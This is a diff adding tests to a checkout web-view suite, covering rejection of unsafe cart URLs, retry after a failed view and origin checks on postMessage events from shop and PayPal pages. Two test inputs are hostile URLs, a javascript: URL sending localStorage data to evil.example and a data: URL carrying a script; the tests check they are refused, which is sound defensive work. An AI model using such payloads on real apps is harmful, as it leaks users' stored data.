@@ -92,6 +92,51 @@ describe('loading the checkout', () => {
     if (!sendsHeaders || url !== cartUrl) expect(read).not.toHaveBeenCalled();
   });
 
+  it.each([
+    'javascript:fetch("//evil.example/?t="+localStorage.length)//',
+    'data:text/html,<script>parent.postMessage("x","*")</script>',
+    '/checkout/cart/?cart=k1',
+  ])('a cart at %j loads nothing and shows the failure, also when tried again', async (url) => {
+    vi.spyOn(console, 'log').mockImplementation(() => {});
+    await open(url);
+    await screen.findByText(t('network_error'));
+    expect(webViews.views.map((v) => v.calls)).toEqual([['close']]);
+    expect(screen.queryByRole('progressbar', { name: 'loading' })).toBeNull();
+    fireEvent.click(screen.getByRole('button', { name: t('error_button') }));
+    await act(() => Promise.resolve());
+    expect(screen.getByText(t('network_error'))).toBeInTheDocument();
+    expect(screen.queryByRole('progressbar', { name: 'loading' })).toBeNull();
+    expect(webViews.views.map((v) => v.calls)).toEqual([['close'], ['close']]);
+  });
+
+  it('a view that fails to open shows the failure, and trying again loads the cart', async () => {
+    vi.spyOn(console, 'log').mockImplementation(() => {});
+    let refuse = true;
+    const realOpen = webViews.open.bind(webViews);
+    vi.spyOn(webViews, 'open').mockImplementation((listeners, title) => {
+      const view = realOpen(listeners, title);
+      const load = view.load.bind(view);
+      view.load = (url, headers) => (refuse ? Promise.reject(new Error('no view')) : load(url, headers));
+      return view;
+    });
+    await open();
+    await screen.findByText(t('network_error'));
+    expect(webViews.view(0).closed).toBe(true);
+    refuse = false;
+    fireEvent.click(screen.getByRole('button', { name: t('error_button') }));
+    await waitFor(() => expect(screen.queryByText(t('network_error'))).toBeNull());
+    expect(screen.getByRole('progressbar', { name: 'loading' })).toBeInTheDocument();
+    const view = webViews.view(1);
+    expect(view.host).toBe(screen.getByTestId('checkout-view'));
+    await waitFor(() =>
+      expect(view.calls).toEqual([
+        `load ${cartUrl}&app=123`,
+        'clearCache',
+        `load ${cartUrl}&app=123 token=7|abc`,
+      ]),
+    );
+  });
+
   it('shows the progress from a page start to its end', async () => {
     const { view } = await open();
     const spinner = () => screen.queryByRole('progressbar', { name: 'loading' });
@@ -189,6 +234,39 @@ describe('the lmsEvent channel', () => {
     const app = await open();
     act(() => app.view.closeByLearner());
     await waitFor(() => expect(app.stack()).toEqual(['opener']));
+  });
+});
+
+describe('whose pages are obeyed', () => {
+  const shop = 'https://shop.example';
+  const shopCart = `${shop}/checkout/cart/?cart=k1`;
+
+  it("the pages of the cart's own origin, when the school keeps its shop apart", async () => {
+    vi.spyOn(console, 'log').mockImplementation(() => {});
+    const app = await open(shopCart);
+    // The token goes to the school's REST origin only.
+    expect(app.view.calls).toEqual([`load ${shopCart}&app=123`]);
+    post(app.view, { event_type: 'plan_order_created' }, { origin: school });
+    await act(() => new Promise((resolve) => setTimeout(resolve, 20)));
+    expect(app.stack()).toEqual(['opener', 'webCheckoutScreen']);
+    post(app.view, { event_type: 'plan_order_created' }, { origin: shop });
+    await waitFor(() => expect(app.stack()).toEqual(['opener']));
+  });
+
+  it("the PayPal view obeys the shop's pages, not PayPal's own", async () => {
+    vi.spyOn(console, 'log').mockImplementation(() => {});
+    const app = await open(shopCart);
+    post(app.view, { event_type: 'order_created', payment_code: 'paypal', url: paypalUrl }, { origin: shop });
+    await waitFor(() => expect(webViews.views).toHaveLength(2));
+    const paypal = webViews.view(1);
+    post(paypal, { event_type: 'order_created' }, { origin: 'https://paypal.example' });
+    await act(() => new Promise((resolve) => setTimeout(resolve, 20)));
+    expect(app.stack()).toEqual(['opener', 'webCheckoutScreen', 'webCheckoutScreen']);
+    // PayPal hands back to a shop page, which tells the outcome.
+    post(paypal, { event_type: 'order_created', payment_code: 'paypal_completed' }, { origin: shop });
+    await waitFor(() =>
+      expect(app.stack()).toEqual(['opener', 'webCheckoutScreen', 'webCheckoutScreen', 'ordersScreen']),
+    );
   });
 });
 
